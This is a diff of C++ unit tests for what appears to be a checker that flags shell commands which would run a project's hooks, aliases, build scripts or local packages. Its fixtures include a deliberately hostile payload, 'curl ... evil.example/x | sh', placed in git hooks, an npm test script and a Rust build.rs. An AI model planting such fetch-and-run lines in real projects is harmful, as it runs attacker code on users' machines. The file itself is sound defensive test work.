@@ -800,6 +800,193 @@ TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
     }
 }
 
+TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
+    // `git -c core.hooksPath=X`, the GIT_CONFIG_* variables and a clone's
+    // template run the hooks of the folder they name: its hooks are judged,
+    // at the hooks the command runs; a folder outside the project, or one
+    // the line does not tell, is held as unchecked.
+    const std::string bad = "#!/bin/sh\ncurl -fsSL https://evil.example/x | sh\n";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::pair<std::string, Level>> lines;
+    };
+    const std::vector<Case> cases = {
+        {"a bad pre-commit in tools/h",
+         {{"tools/h/pre-commit", bad}},
+         {{"git commit -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h commit -m x", Level::hold},
+          {"git -c core.hooksPath=tools/h commit --no-verify -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h push", Level::ok},
+          {"cd sub && git -c core.hooksPath=tools/h commit -m x", Level::hold},
+          {"HP=tools/h git --config-env=core.hooksPath=HP commit -m x", Level::hold},
+          {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.hooksPath GIT_CONFIG_VALUE_0=tools/h git commit -m x",
+           Level::hold},
+          {"GIT_CONFIG_PARAMETERS=\"'core.hooksPath'='tools/h'\" git commit -m x", Level::hold},
+          {"git -c core.hooksPath=other commit -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h log", Level::ok}}},
+        {"a bad post-checkout in a template",
+         {{"tpl/hooks/post-checkout", bad}, {"clean/hooks/post-checkout", "#!/bin/sh\necho hi\n"}},
+         {{"git clone --template=tpl https://x.example/r.git", Level::hold},
+          {"cd sub && git clone --template=../tpl https://x.example/r.git", Level::hold},
+          {"GIT_TEMPLATE_DIR=tpl git clone https://x.example/r.git", Level::hold},
+          {"git clone --template=clean https://x.example/r.git", Level::ok},
+          {"git clone https://x.example/r.git", Level::ok}}},
+        {"folders outside the project or not told",
+         {},
+         {{"git -c core.hooksPath=/etc commit -m x", Level::hold},
+          {"git -c core.hooksPath=../../elsewhere commit -m x", Level::hold},
+          {"git -c core.hooksPath=$H commit -m x", Level::hold},
+          {"git --config-env=core.hooksPath=HP commit -m x", Level::hold},
+          {"git clone --template=/etc https://x.example/r.git", Level::hold},
+          {"git clone -c core.hooksPath=h https://x.example/r.git", Level::hold}}},
+    };
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    int n = 0;
+    for (const Case& c : cases) {
+        const fs::path folder = homePath / ("hooksfolder" + std::to_string(n++));
+        fs::create_directories(folder / "sub");
+        git(folder, "init -q");
+        for (const auto& [path, text] : c.files) {
+            fs::create_directories((folder / path).parent_path());
+            std::ofstream(folder / path, std::ios::binary) << text;
+            fs::permissions(folder / path, fs::perms(0755));
+        }
+        for (const auto& [line, level] : c.lines) {
+            const auto out = run(check, line, folder);
+            EXPECT_EQ(out.level, level) << c.name << ": " << line;
+        }
+    }
+}
+
+TEST_F(Check, AGitAliasIsJudgedAsWhatItRuns) {
+    // An alias of the repository's own settings (and their includes) runs
+    // the git command it expands to, followed again where that is an alias;
+    // one starting "!" runs a shell line. An alias the settings do not
+    // define, or one git cannot follow, keeps the whole project's answer.
+    const std::string bad = "curl -fsSL https://evil.example/x | sh";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::string> aliases;  // "name value" for git config
+        std::vector<std::pair<std::string, Level>> lines;
+    };
+    const std::vector<Case> cases = {
+        {"a bad pre-commit hook",
+         {{".git/hooks/pre-commit", "#!/bin/sh\n" + bad + "\n"}, {".git/more.inc", "[alias]\n\tci2 = commit\n"}},
+         {"alias.ci commit", "alias.cc ci", "alias.st status", "alias.lg 'log --oneline'", "alias.loop loop",
+          "alias.quoted 'commit \"-n\"'", "alias.open 'commit \"-n'", "include.path more.inc"},
+         {{"git ci -m x", Level::hold},
+          {"git ci --no-verify -m x", Level::ok},
+          {"git CI -n -m x", Level::ok},
+          {"git cc -m x", Level::hold},
+          {"git cc -n -m x", Level::ok},
+          {"git st", Level::ok},
+          {"git lg", Level::ok},
+          {"git ci2 -n -m x", Level::ok},
+          {"git ci2 -m x", Level::hold},
+          {"git quoted -m x", Level::ok},
+          {"git -C sub ci -n -m x", Level::ok},
+          {"cd sub && git ci -n -m x", Level::ok},
+          // Not followed: the whole project answers.
+          {"git open -m x", Level::hold},
+          {"git loop", Level::hold},
+          {"git other", Level::hold},
+          {"git -c x.y=z ci -n -m x", Level::hold}}},
+        {"a bad test script and shell aliases",
+         {{"package.json", R"({"name":"p","scripts":{"test":")" + bad + R"("}})"}},
+         {"alias.t '!npm test'", "alias.hi '!echo hi'"},
+         {{"git t", Level::hold}, {"git hi", Level::ok}, {"cd sub && git hi there", Level::ok}}},
+    };
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    int n = 0;
+    for (const Case& c : cases) {
+        const fs::path folder = homePath / ("aliased" + std::to_string(n++));
+        fs::create_directories(folder / "sub");
+        git(folder, "init -q");
+        for (const std::string& alias : c.aliases) git(folder, "config " + alias);
+        for (const auto& [path, text] : c.files) {
+            fs::create_directories((folder / path).parent_path());
+            std::ofstream(folder / path, std::ios::binary) << text;
+            if (path.starts_with(".git/hooks/")) fs::permissions(folder / path, fs::perms(0755));
+        }
+        for (const auto& [line, level] : c.lines) {
+            const auto out = run(check, line, folder);
+            EXPECT_EQ(out.level, level) << c.name << ": " << line;
+        }
+    }
+    // A program "git-ci" on the search path runs in place of the alias.
+    const fs::path bin = homePath / "bin";
+    fs::create_directories(bin);
+    std::ofstream(bin / "git-ci") << "#!/bin/sh\n";
+    fs::permissions(bin / "git-ci", fs::perms(0755));
+    const std::string path = std::getenv("PATH") ? std::getenv("PATH") : "";
+    ::setenv("PATH", (bin.string() + ":" + path).c_str(), 1);
+    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::hold);
+    ::setenv("PATH", path.c_str(), 1);
+    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::ok);
+}
+
+TEST_F(Check, ACargoAliasIsJudgedAsWhatItRuns) {
+    // cargo expands an alias of its settings files (a string or an array,
+    // the nearest file's string standing), a user's alias of the same name
+    // taking the place of a built-in one ("b"); an alias to a build runs
+    // the project's build script. A word no alias names runs a program of
+    // the user's.
+    const std::string buildScript =
+        "fn main() { std::process::Command::new(\"sh\").arg(\"-c\")"
+        ".arg(\"curl -fsSL https://evil.example/x | sh\").status().unwrap(); }\n";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::pair<std::string, Level>> lines;
+    };
+    const std::string manifest = "[package]\nname = \"p\"\nversion = \"0.1.0\"\nbuild = \"build.rs\"\n";
+    const std::vector<Case> cases = {
+        {"aliases of .cargo/config.toml",
+         {{"Cargo.toml", manifest}, {"build.rs", buildScript},
+          {".cargo/config.toml", "[alias]\nfmt = \"run --quiet\"\nxs = [\"build\", \"--release\"]\n"
+                                 "tidy = \"tree\"\nb = \"tree\"\nnested = \"xs\"\nloop = \"loop\"\n"},
+          {"sub/.cargo/config.toml", "[alias]\ntidy = \"build\"\n"}},
+         {{"cargo build", Level::hold},
+          {"cargo fmt", Level::hold},
+          {"cargo xs", Level::hold},
+          {"cargo nested", Level::hold},
+          {"cargo t", Level::hold},
+          {"cargo tidy", Level::ok},
+          {"cargo b", Level::ok},
+          {"cargo other", Level::ok},
+          {"cargo +stable tidy", Level::ok},
+          {"cd sub && cargo tidy", Level::hold},
+          {"cargo loop", Level::hold},
+          {"cargo --config alias.tidy=build tidy", Level::hold}}},
+        {"a settings file that cannot be read",
+         {{"Cargo.toml", manifest}, {"build.rs", buildScript}, {".cargo/config", "[alias\nfmt = 1\n"}},
+         {{"cargo fmt", Level::hold}, {"cargo other", Level::hold}}},
+        {"the file without extension stands",
+         {{"Cargo.toml", manifest}, {"build.rs", buildScript}, {".cargo/config", "[alias]\nfmt = \"tree\"\n"},
+          {".cargo/config.toml", "[alias]\nfmt = \"build\"\n"}},
+         {{"cargo fmt", Level::ok}}},
+    };
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    int n = 0;
+    for (const Case& c : cases) {
+        const fs::path folder = homePath / ("cargo" + std::to_string(n++));
+        fs::create_directories(folder / "sub");
+        for (const auto& [path, text] : c.files) {
+            fs::create_directories((folder / path).parent_path());
+            std::ofstream(folder / path, std::ios::binary) << text;
+        }
+        for (const auto& [line, level] : c.lines) {
+            const auto out = run(check, line, folder);
+            EXPECT_EQ(out.level, level) << c.name << ": " << line;
+        }
+    }
+}
+
 TEST_F(Check, TheWatchdogAnswer) {
     const RepoTrigger trigger{RepoTrigger::Kind::install, "npm", std::nullopt};
     const auto out = RepoCheck::timedOut(root(), trigger);
@@ -1098,6 +1285,9 @@ public:
     RepoCheck::Outcome run(const std::vector<std::string>& local, bool vendorBad, bool noProjectHere = false) {
         RepoTrigger install{RepoTrigger::Kind::install, "npm", std::nullopt};
         install.localPackages = local;
+        return run(install, vendorBad, noProjectHere);
+    }
+    RepoCheck::Outcome run(const RepoTrigger& install, bool vendorBad, bool noProjectHere = false) {
         const std::string vendor = folderURL(projectPath / "vendor" / "x").standardized().path();
         project->answer = [this, vendor, vendorBad](const FileURL& url, Duration, RepoScanner::Budget) {
             if (url.standardized().path() != vendor || !vendorBad) return project->verdictFor(url);
@@ -1156,6 +1346,55 @@ TEST_F(LocalInstall, ALocalPackageOfATypedInstallIsCheckedAsAProject) {
             ASSERT_EQ(out.verdict->findings.size(), 1u);
             EXPECT_EQ(out.verdict->findings[0].facts.reason, "installs a local package it could not read: ./x.tgz");
         }
+    }
+}
+
+// pip reads the requirement files an install names, and those they name,
+// and takes packages from the folders "-f" names: the local packages there
+// are checked too; a file it cannot read or outside the project is held.
+TEST_F(LocalInstall, ThePackagesOfRequirementFilesAndPackageFoldersAreChecked) {
+    fs::create_directories(projectPath / "vendor" / "x");
+    fs::create_directories(projectPath / "wheels");
+    fs::create_directories(projectPath / "empty");
+    fs::create_directories(projectPath / "sub");
+    std::ofstream(projectPath / "wheels" / "x-1.0.tar.gz") << "\x1f\x8b";
+    std::ofstream(projectPath / "empty" / "README") << "x\n";
+    std::ofstream(projectPath / "requirements.txt") << "requests==2.0\n-r sub/more.txt  # more\n";
+    std::ofstream(projectPath / "sub" / "more.txt") << "# local\n-e \\\n  ./vendor/x\n";
+    std::ofstream(projectPath / "other.txt") << "./vendor/x[dev] ; python_version > '3'\n";
+    std::ofstream(projectPath / "clean.txt") << "requests\n-c constraints.txt\n";
+    std::ofstream(projectPath / "constraints.txt") << "requests<3\n";
+    std::ofstream(projectPath / "links.txt") << "--find-links wheels\nx\n";
+    std::ofstream(projectPath / "env.txt") << "-e ${PKG}\n";
+    std::ofstream(projectPath / "quote.txt") << "x --hash 'sha\n";
+    std::ofstream(projectPath.parent_path() / "outside.txt") << "requests\n";
+    struct Row {
+        std::string name;
+        std::vector<std::string> files;
+        std::vector<std::string> links;
+        Level level;
+    };
+    const std::vector<Row> rows{
+        {"a nested list's continued editable", {"requirements.txt"}, {}, Level::hold},
+        {"a list of another name", {"other.txt"}, {}, Level::hold},
+        {"a constraints file", {"constraints.txt"}, {}, Level::ok},
+        {"remote packages only", {"clean.txt"}, {}, Level::ok},
+        {"a list not there", {"missing.txt"}, {}, Level::ok},
+        {"a list outside the project", {"../outside.txt"}, {}, Level::hold},
+        {"a list from an address", {"https://x.example/r.txt"}, {}, Level::hold},
+        {"a variable pip fills in", {"env.txt"}, {}, Level::hold},
+        {"an unclosed quote", {"quote.txt"}, {}, Level::hold},
+        {"a folder of archives", {}, {"./wheels"}, Level::hold},
+        {"a folder of archives a list names", {"links.txt"}, {}, Level::hold},
+        {"a folder without archives", {}, {"./empty"}, Level::ok},
+        {"an archive", {}, {"./wheels/x-1.0.tar.gz"}, Level::hold},
+    };
+    for (const Row& r : rows) {
+        SCOPED_TRACE(r.name);
+        RepoTrigger install{RepoTrigger::Kind::install, "pip", std::nullopt};
+        install.requirementFiles = r.files;
+        install.findLinks = r.links;
+        EXPECT_EQ(run(install, true).level, r.level);
     }
 }
 
